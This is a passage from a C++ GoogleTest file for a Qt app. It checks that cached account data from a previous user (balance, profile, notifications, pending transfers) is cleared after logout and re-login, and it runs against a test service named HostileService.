    const auto* pending = container.pendingTransfersProvider().state().valueOrNull();
    const auto* notifications = container.notificationsProvider().state().valueOrNull();
    return balance && *balance == 777 && pending && pending->size() == 1 && notifications &&
           notifications->size() == 1 && container.dashboardProvider().state().hasValue() &&
           container.profileProvider().state().hasValue();
  }));
  container.unreadCountProvider().notifier().setState(1);

  run(auth.logout());
  run(auth.saveSession(Session{"carol", "tok-carol"}, std::nullopt));
  // What the home view does once someone has signed in.
  container.balanceProvider().invalidate();
  container.dashboardProvider().invalidate();
  container.profileProvider().invalidate();
  container.notificationsProvider().invalidate();
  QCoreApplication::processEvents();

  auto shows = [](const auto& state, const char* what) {
    return state.hasValue() && QJsonDocument(state.value()).toJson().contains(what);
  };
  EXPECT_FALSE(container.balanceProvider().state().hasValue() && container.balanceProvider().state().value() == 777);
  EXPECT_FALSE(shows(container.dashboardProvider().state(), "upload"));
  EXPECT_FALSE(shows(container.profileProvider().state(), "alice"));
  EXPECT_FALSE(shows(container.notificationsProvider().state(), "For alice"));
  EXPECT_FALSE(shows(container.pendingTransfersProvider().state(), "t-alice"));
  EXPECT_EQ(container.unreadCountProvider().state(), 0);

  gate->release();
  EXPECT_TRUE(waitUntil([&] {
    const auto* balance = container.balanceProvider().state().valueOrNull();
    return balance && *balance == 42 && shows(container.profileProvider().state(), "carol");
  }));
}

}  // namespace
}  // namespace palvex::transfer_test

int main(int argc, char** argv) {
  QCoreApplication app(argc, argv);
  ::testing::InitGoogleTest(&argc, argv);
  palvex::transfer_test::useBuiltCryptoLibrary();
  devservice_testing::HostileService service;
  palvex::transfer_test::hostile = &service;
  const int result = RUN_ALL_TESTS();
  palvex::transfer_test::hostile = nullptr;
  return result;
}
